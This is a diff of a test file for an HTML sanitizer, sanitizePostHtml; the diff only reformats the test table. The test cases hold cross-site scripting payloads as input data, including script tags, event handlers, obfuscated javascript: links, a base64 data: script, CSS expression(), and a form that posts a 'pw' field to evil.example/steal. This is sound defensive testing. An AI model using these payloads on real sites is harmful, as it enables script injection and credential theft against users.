@@ -53,25 +53,75 @@ describe('sanitizePostHtml drops active content', () => {
     ['script tag', '<p>Stay</p><script>window.__pwned = 1</script>', 'Stay', ['script', '__pwned']],
     ['script with odd case and attributes', '<p>Stay</p><ScRiPt src="https://evil.example/x.js"></ScRiPt>', 'Stay', ['script', 'evil']],
     ['onerror picture', '<p>Stay</p><img src="x" onerror="window.__pwned=1">', 'Stay', ['onerror', '__pwned']],
-    ['event handlers anywhere', '<div onclick="alert(1)" onmouseover="alert(2)">Stay</div><body onload="alert(3)">', 'Stay', ['onclick', 'onmouseover', 'onload', 'alert']],
-    ['svg with script', '<p>Stay</p><svg><script>window.__pwned=1</script><circle onload="alert(1)"/></svg>', 'Stay', ['script', 'svg', 'onload', '__pwned']],
-    ['svg image with onload', '<p>Stay</p><svg onload="alert(1)"><animate onbegin="alert(2)"/></svg>', 'Stay', ['svg', 'onload', 'onbegin']],
+    [
+      'event handlers anywhere',
+      '<div onclick="alert(1)" onmouseover="alert(2)">Stay</div><body onload="alert(3)">',
+      'Stay',
+      ['onclick', 'onmouseover', 'onload', 'alert'],
+    ],
+    [
+      'svg with script',
+      '<p>Stay</p><svg><script>window.__pwned=1</script><circle onload="alert(1)"/></svg>',
+      'Stay',
+      ['script', 'svg', 'onload', '__pwned'],
+    ],
+    [
+      'svg image with onload',
+      '<p>Stay</p><svg onload="alert(1)"><animate onbegin="alert(2)"/></svg>',
+      'Stay',
+      ['svg', 'onload', 'onbegin'],
+    ],
     ['javascript: link', '<a href="javascript:alert(1)">Stay</a>', 'Stay', ['javascript', 'href']],
-    ['obfuscated javascript: link', '<a href=" jav&#x09;ascript:alert(1)">Stay</a><a href="JaVaScRiPt&colon;alert(2)">x</a>', 'Stay', ['javascript', 'alert', 'href']],
+    [
+      'obfuscated javascript: link',
+      '<a href=" jav&#x09;ascript:alert(1)">Stay</a><a href="JaVaScRiPt&colon;alert(2)">x</a>',
+      'Stay',
+      ['javascript', 'alert', 'href'],
+    ],
     ['vbscript: link', '<a href="vbscript:msgbox(1)">Stay</a>', 'Stay', ['vbscript', 'href']],
     ['data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Stay</a>', 'Stay', ['data:', 'href']],
     ['data:svg picture', '<p>Stay</p><img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', 'Stay', ['data:']],
-    ['iframe', '<p>Stay</p><iframe src="https://evil.example" srcdoc="<script>alert(1)</script>"></iframe>', 'Stay', ['iframe', 'srcdoc', 'evil']],
+    [
+      'iframe',
+      '<p>Stay</p><iframe src="https://evil.example" srcdoc="<script>alert(1)</script>"></iframe>',
+      'Stay',
+      ['iframe', 'srcdoc', 'evil'],
+    ],
     ['object and embed', '<p>Stay</p><object data="x.swf"></object><embed src="x.swf">', 'Stay', ['object', 'embed', 'swf']],
-    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>Stay</p>', 'Stay', ['meta', 'refresh', 'javascript']],
-    ['base and link', '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><p>Stay</p>', 'Stay', ['base', 'link', 'evil']],
+    [
+      'meta refresh',
+      '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>Stay</p>',
+      'Stay',
+      ['meta', 'refresh', 'javascript'],
+    ],
+    [
+      'base and link',
+      '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><p>Stay</p>',
+      'Stay',
+      ['base', 'link', 'evil'],
+    ],
     ['style block', '<style>body{display:none}</style><p>Stay</p>', 'Stay', ['style', 'display:none']],
-    ['form', '<form action="https://evil.example/steal"><input name="pw"><button>Go</button></form><p>Stay</p>', 'Stay', ['form', 'input', 'button', 'evil']],
+    [
+      'form',
+      '<form action="https://evil.example/steal"><input name="pw"><button>Go</button></form><p>Stay</p>',
+      'Stay',
+      ['form', 'input', 'button', 'evil'],
+    ],
     ['css expression()', '<p style="color: red; width: expression(alert(1))">Stay</p>', 'Stay', ['expression', 'alert']],
     ['escaped css expression', '<p style="width: ex\\70 ression(alert(1)); color: blue">Stay</p>', 'Stay', ['ression', 'alert']],
     ['css url(javascript:)', '<p style="background: url(javascript:alert(1)); color: green">Stay</p>', 'Stay', ['javascript', 'alert']],
-    ['css url with quotes and comment', '<p style="background-image: url(\'java/**/script:alert(1)\')">Stay</p>', 'Stay', ['script', 'alert']],
-    ['css -moz-binding and behavior', '<p style="-moz-binding: url(https://evil.example/x.xml#x); behavior: url(x.htc)">Stay</p>', 'Stay', ['binding', 'behavior']],
+    [
+      'css url with quotes and comment',
+      '<p style="background-image: url(\'java/**/script:alert(1)\')">Stay</p>',
+      'Stay',
+      ['script', 'alert'],
+    ],
+    [
+      'css -moz-binding and behavior',
+      '<p style="-moz-binding: url(https://evil.example/x.xml#x); behavior: url(x.htc)">Stay</p>',
+      'Stay',
+      ['binding', 'behavior'],
+    ],
     ['broken markup', '<p>Stay <b>bold<img src=x onerror=alert(1)//<script>alert(2)</scr', 'Stay', ['onerror', 'alert', 'script']],
     ['unclosed attribute', '<p title="x><script>alert(1)</script>">Stay</p>', 'Stay', ['<script']],
     ['mathml', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', '', ['onerror', 'alert']],
@@ -93,7 +143,9 @@ describe('sanitizePostHtml drops active content', () => {
   });
 
   it('a link laid over the whole reader keeps its text but not its fixed box', () => {
-    const box = clean('<a href="https://x.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;color:teal">Read</a>');
+    const box = clean(
+      '<a href="https://x.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;color:teal">Read</a>',
+    );
     const link = box.querySelector('a')!;
     expect(link.textContent).toBe('Read');
     expect(link.getAttribute('style')).toBe('top:0; left:0; width:100vw; height:100vh; color:teal');
